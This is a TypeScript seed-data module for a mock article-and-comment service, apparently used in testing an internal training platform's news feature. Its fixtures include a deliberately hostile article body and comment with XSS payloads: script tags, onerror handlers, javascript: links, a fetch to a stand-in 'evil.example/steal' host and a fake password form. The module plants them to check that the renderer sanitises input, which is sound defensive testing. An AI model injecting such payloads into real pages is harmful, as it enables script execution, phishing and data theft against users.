import type { Id } from '../records'
import { seedAuthoringState, type AuthoringState } from './article-authoring'

/** The internal articles of the units: columns, articles with their bodies, likes and comments. */

export interface ArticleSwitches {
  /** 0 allowed, 1 not. */
  allowComments: 0 | 1
  allowPraise: 0 | 1
}

export interface ArticleRecord extends ArticleSwitches {
  articleId: Id
  companyId: Id
  newsClassId: Id
  articleTitle: string
  /** 0 pinned, 1 not. */
  articleTop: 0 | 1
  articleNo: string
  /** The publishing unit and its departments, joined by "/". */
  companyDeptName: string
  releasedAt: number
  articleCover: string
  /** The body as the article editor writes it (HTML). */
  articleContent: string
  authorId: Id
  authorName: string
  authorPost: string
  /**
   * The second pair of switches the detail sends beside the record's own (the
   * platform's); the same as the record's unless set.
   */
  platformSwitches?: ArticleSwitches
  /** Likes from people the stand-in does not hold, added to those it does. */
  baseLikes: number
  likedBy: Set<Id>
  /** The users the article was sent to. */
  recipients: Id[]
  readBy: Set<Id>
  /** When each reader first opened it (epoch ms); readers seeded as read have none. */
  readTimes?: Map<Id, number>
  /** The chosen readers as the form sent them (tree and team entries), when known. */
  readerEntries?: { comfrom: number; userId: Id; groupId: Id }[]
}

export interface CommentRecord {
  id: Id
  articleId: Id
  readerId: Id
  nickname: string
  avatar: string
  company: string
  content: string
  /** null for a comment; for a reply the item answered. */
  parentId: Id | null
  /** The comment a reply is filed under (itself for a comment). */
  rootId: Id
  replyUser: Id
  replyUserName: string
  addedAt: number
  baseLikes: number
  likedBy: Set<Id>
}

export interface ArticleState {
  /** companyId -> the column text of "articleNewsClass". */
  columnTexts: Map<Id, string>
  articles: ArticleRecord[]
  comments: CommentRecord[]
  /** The next id for a comment or reply. */
  nextId: Id
  /** The articles being written, the pictures uploaded for them, the managers and auditors. */
  authoring: AuthoringState
}

const USER = {
  unitManager: 1580000000000000001n,
  deptManager: 1580000000000000002n,
  examinee: 1580000000000000003n,
  secondExaminee: 1580000000000000004n,
  platformManager: 1580000000000000006n,
} as const

const DEMO_UNIT = 1580000000000001000n
/** The team "新教师成长共享区", through which some readers were chosen. */
const NEW_TEACHERS_TEAM = 1580000000000500001n
const UNIT_NAME = '华东智培科技有限公司'
const STAFF: readonly Id[] = [
  USER.unitManager,
  USER.deptManager,
  USER.examinee,
  USER.secondExaminee,
  USER.platformManager,
]

/** Column ids as the column text writes them; " 012" reads as 12. */
export const SEEDED_COLUMNS = {
  news: 12n,
  notices: 1580000000000800101n,
  partyHidden: 7n,
  safety: 9n,
} as const

/**
 * The column text of the demo unit: the news column's id written " 012", a
 * hidden column (flag 1), and a column whose flag is empty (shown).
 */
export const DEMO_COLUMN_TEXT =
  '{ 012:新闻快讯:1:全体人员:0,1580000000000800101:通知公告:2:全体人员:0,' +
  '7:党建活动:3:党员:1,9:安全通报:4:全体人员:}'

export const SEEDED_ARTICLE_IDS = {
  /** The five the home tab shows from (pinned first, then newest). */
  home: [
    1580000000000800001n,
    1580000000000800002n,
    1580000000000800003n,
    1580000000000800004n,
    1580000000000800005n,
  ],
  /** A body in every format of the article editor, with comments and replies. */
  formats: 1580000000000800201n,
  /** A body that tries to run script, load from other hosts and cover the app. */
  hostile: 1580000000000800202n,
  /** Likes are off. */
  noLikes: 1580000000000800203n,
  /** The first of the sixty news articles (ids follow on). */
  firstNews: 1580000000000800301n,
} as const

export const NEWS_COUNT = 60

export const SEEDED_COMMENT_IDS = {
  /** The examinee's own comment, written five minutes before the seed. */
  examineeRecent: 1580000000000830001n,
  /** A comment with two replies (one answering the other). */
  withReplies: 1580000000000830002n,
  firstReply: 1580000000000830003n,
  replyToReply: 1580000000000830004n,
  /** The examinee's comment of two hours before: outside the deletion window. */
  examineeOld: 1580000000000830005n,
  markup: 1580000000000830006n,
  oldest: 1580000000000830007n,
} as const

const MINUTE = 60_000
const HOUR = 60 * MINUTE
const DAY = 24 * HOUR

/** A 16×9 picture in the theme blue, inline. */
export const INLINE_PICTURE =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAABAAAAAJCAIAAAC0SDtlAAAAE0lEQVR42mNgqP1PGhrVMCg0AACY4tXBDpi5GgAAAABJRU5ErkJggg=='

/** What the article editor writes: every size, style, list, indent, alignment, colour, fill and a picture. */
export const EDITOR_FORMATS_BODY = [
  '<p style="text-align: center;"><span style="font-size: 22px;"><strong>配电室检修作业安全须知</strong></span></p>',
  '<p style="text-align: center;"><span style="font-size: 20px;">（一）适用范围</span></p>',
  '<p style="text-align: justify; text-indent: 2em;"><span style="font-size: 18px;">本须知适用于本单位所有配电室的例行检修与故障抢修。</span></p>',
  '<p style="text-align: justify; text-indent: 2em;">检修前须<strong>断电</strong>、<em>验电</em>、<u>挂接地线</u>，<s>口头通知即可作业</s>的做法一律禁止。</p>',
  '<p style="text-align: left;"><span style="color: #f04142;">红色：禁止事项</span>；<span style="color: #00aa54;">绿色：完成事项</span>；<span style="color: #0289e6; background-color: #fcf1b8;">蓝字黄底：重点</span>。</p>',
  '<ol><li>办理工作票</li><li>停电并验电</li><li>装设接地线</li></ol>',
  '<ul><li>绝缘手套</li><li>绝缘靴</li></ul>',
  '<ul data-checked="true"><li>已检查灭火器</li></ul><ul data-checked="false"><li>待检查应急照明</li></ul>',
  '<p style="text-align: right;"><span style="color: #999999;">安全科</span></p>',
  `<p><img src="${INLINE_PICTURE}" width="100%" data-custom="id=abcd&amp;role=god" alt=""></p>`,
  '<p>详见<a href="https://www.veltrin.example/safety">安全规程</a>。</p>',
].join('')

/**
 * A body that tries everything the renderer must stop: script, event handlers,
 * script links, frames, SVG, requests to another host, and covering the app.
 */
export const HOSTILE_BODY = [
  '<p>请核对以下外来稿件内容。</p>',
  '<script>alert("脚本")</script>',
  '<img src="x" onerror="alert(\'图片\');fetch(\'https://evil.example/steal\')">',
  '<p><a href="javascript:alert(\'链接\')">点我领取奖励</a></p>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<svg onload="alert(\'svg\')"><script>alert(1)</script></svg>',
  '<img srcset="https://evil.example/pixel.png 1x" alt="">',
  '<link rel="stylesheet" href="https://evil.example/app.css">',
  '<p style="position: fixed; inset: 0; z-index: 9999; background: url(https://evil.example/cover.png)">盖住全屏</p>',
  '<form action="https://evil.example/login"><input name="password" placeholder="请输入密码"></form>',
  '<p onclick="alert(\'点击\')">正文到此结束。</p>',
].join('')

const NEWS_TOPICS = [
  '题库更新与培训动态',
  '考务工作简报',
  '教研活动纪要',
  '学员风采展示',
  '线上学习情况通报',
  '课程建设进展',
]

function article(
  articleId: Id,
  fields: Partial<Omit<ArticleRecord, 'readBy'>> &
    Pick<ArticleRecord, 'newsClassId' | 'articleTitle' | 'releasedAt'> & { readBy?: Id[] },
): ArticleRecord {
  return {
    articleId,
    companyId: DEMO_UNIT,
    articleTop: 1,
    articleNo: '',
    companyDeptName: UNIT_NAME,
    articleCover: '',
    articleContent: '<p style="text-indent: 2em;">正文。</p>',
    authorId: USER.unitManager,
    authorName: '周明远',
    authorPost: '办公室主任',
    allowComments: 0,
    allowPraise: 0,
    baseLikes: 0,
    likedBy: new Set(),
    recipients: [...STAFF],
    ...fields,
    // The author has read what he wrote.
    readBy: new Set([...(fields.readBy ?? []), fields.authorId ?? USER.unitManager]),
  }
}

const RESEARCH_LEAD = { authorId: USER.deptManager, authorName: '李慧敏', authorPost: '教研组长' } as const

function seedArticles(now: number): ArticleRecord[] {
  const [first, second, third, fourth, fifth] = SEEDED_ARTICLE_IDS.home
  const homeFive: ArticleRecord[] = [
    article(first, {
      newsClassId: SEEDED_COLUMNS.notices,
      articleTitle: '关于开展2027年度安全生产培训考试的通知',
      articleTop: 0,
      articleNo: '华培〔2027〕3号',
      companyDeptName: '华东智培科技有限公司/综合管理部/人力资源组',
      releasedAt: now - 2 * HOUR,
      articleContent:
        '<p style="text-indent: 2em;">各部门：为落实安全生产责任制，定于本月组织2027年度安全生产培训考试，请全体员工按时参加。</p>',
      authorId: USER.platformManager,
      authorName: '孙嘉禾',
      authorPost: '平台管理员',
      baseLikes: 10_000,
    }),
    article(second, {
      newsClassId: SEEDED_COLUMNS.news,
      articleTitle: '题库组新增设备操作规程试题500道',
      companyDeptName: '华东智培科技有限公司/教学研发部',
      releasedAt: now - DAY - 3 * HOUR,
      baseLikes: 250_000_000,
      ...RESEARCH_LEAD,
    }),
    article(third, {
      newsClassId: SEEDED_COLUMNS.notices,
      articleTitle: '考务中心关于规范线上考试纪律的说明',
      articleNo: '考务〔2027〕1号',
      companyDeptName: '华东智培科技有限公司/考务中心',
      releasedAt: now - 3 * DAY,
    }),
    article(fourth, {
      newsClassId: SEEDED_COLUMNS.news,
      articleTitle: '第一季度优秀学员表彰',
      releasedAt: now - 10 * DAY,
      articleCover: '/static/icon-new/logo.png',
      ...RESEARCH_LEAD,
    }),
    article(fifth, {
      newsClassId: SEEDED_COLUMNS.news,
      articleTitle: '平台使用指南更新说明',
      companyDeptName: '华东智培科技有限公司/综合管理部',
      releasedAt: now - 40 * DAY,
      allowComments: 1,
      ...RESEARCH_LEAD,
    }),
  ]
  const safety: ArticleRecord[] = [
    article(SEEDED_ARTICLE_IDS.formats, {
      newsClassId: SEEDED_COLUMNS.safety,
      articleTitle: '配电室检修作业安全须知',
      articleNo: '安通〔2027〕2号',
      companyDeptName: '华东智培科技有限公司/综合管理部',
      releasedAt: now - 3 * DAY - 30 * MINUTE,
      articleContent: EDITOR_FORMATS_BODY,
      baseLikes: 12,
      readBy: [USER.secondExaminee],
      // Chosen partly in the tree and partly in a team; the second examinee read it an hour after release.
      readTimes: new Map([[USER.secondExaminee, now - 3 * DAY + 30 * MINUTE]]),
      readerEntries: [
        { comfrom: 1, userId: USER.unitManager, groupId: DEMO_UNIT },
        { comfrom: 1, userId: USER.deptManager, groupId: DEMO_UNIT },
        { comfrom: 1, userId: USER.platformManager, groupId: DEMO_UNIT },
        { comfrom: 2, userId: USER.examinee, groupId: NEW_TEACHERS_TEAM },
        { comfrom: 2, userId: USER.secondExaminee, groupId: NEW_TEACHERS_TEAM },
      ],
    }),
    article(SEEDED_ARTICLE_IDS.hostile, {
      newsClassId: SEEDED_COLUMNS.safety,
      articleTitle: '外来稿件安全检查<b>x</b>',
      releasedAt: now - 5 * DAY,
      articleContent: HOSTILE_BODY,
    }),
    article(SEEDED_ARTICLE_IDS.noLikes, {
      newsClassId: SEEDED_COLUMNS.safety,
      articleTitle: '安全月活动通报',
      releasedAt: now - 6 * DAY,
      allowPraise: 1,
    }),
  ]
  // Older than the home's three, so that the home still shows those; every tenth has a cover.
  const news = Array.from({ length: NEWS_COUNT }, (_, at) =>
    article(SEEDED_ARTICLE_IDS.firstNews + BigInt(at), {
      newsClassId: SEEDED_COLUMNS.news,
      articleTitle: `新闻快讯第${at + 1}期：${NEWS_TOPICS[at % NEWS_TOPICS.length] ?? ''}`,
      releasedAt: now - 3 * DAY - (at + 1) * HOUR,
      articleCover: at % 10 === 9 ? '/static/icon-new/logo.png' : '',
    }),
  )
  return [...homeFive, ...safety, ...news]
}

function seedComments(now: number): CommentRecord[] {
  const on = SEEDED_ARTICLE_IDS.formats
  const ids = SEEDED_COMMENT_IDS
  const comment = (
    id: Id,
    fields: Pick<CommentRecord, 'readerId' | 'nickname' | 'content' | 'addedAt'> & Partial<CommentRecord>,
  ): CommentRecord => ({
    id,
    articleId: on,
    avatar: '',
    company: UNIT_NAME,
    parentId: null,
    rootId: id,
    replyUser: fields.readerId,
    replyUserName: fields.nickname,
    baseLikes: 0,
    likedBy: new Set(),
    ...fields,
  })
  return [
    comment(ids.examineeRecent, {
      readerId: USER.examinee,
      nickname: '王小川',
      content: '已组织班组学习。',
      addedAt: now - 5 * MINUTE,
    }),
    comment(ids.withReplies, {
      readerId: USER.secondExaminee,
      nickname: '陈雨桐',
      content: '接地线的检查周期是多久？',
      addedAt: now - 30 * MINUTE,
      baseLikes: 3,
    }),
    comment(ids.firstReply, {
      readerId: USER.deptManager,
      nickname: '李慧敏',
      content: '每次作业前都要检查。',
      parentId: ids.withReplies,
      rootId: ids.withReplies,
      replyUser: USER.secondExaminee,
      replyUserName: '陈雨桐',
      addedAt: now - 25 * MINUTE,
    }),
    comment(ids.replyToReply, {
      readerId: USER.secondExaminee,
      nickname: '陈雨桐',
      content: '明白了，谢谢。',
      parentId: ids.firstReply,
      rootId: ids.withReplies,
      replyUser: USER.deptManager,
      replyUserName: '李慧敏',
      addedAt: now - 20 * MINUTE,
    }),
    comment(ids.examineeOld, {
      readerId: USER.examinee,
      nickname: '王小川',
      content: '第三条很重要。',
      addedAt: now - 2 * HOUR,
    }),
    comment(ids.markup, {
      readerId: 1580000000000000099n,
      nickname: '访客<i>甲</i>',
      company: '外部单位<b>x</b>',
      content: '<b>x</b><img src=x onerror=alert(1)>',
      addedAt: now - DAY,
    }),
    comment(ids.oldest, {
      readerId: USER.platformManager,
      nickname: '孙嘉禾',
      content: '请各部门对照执行。',
      addedAt: now - 2 * DAY,
    }),
  ]
}

/** Every fresh state gets its own copy; times are set around `now`. */
export function seedArticleState(now: number): ArticleState {
  return {
    columnTexts: new Map([[DEMO_UNIT, DEMO_COLUMN_TEXT]]),
    articles: seedArticles(now),
    comments: seedComments(now),
    nextId: 1580000000000839001n,
    authoring: seedAuthoringState(now),
  }
}
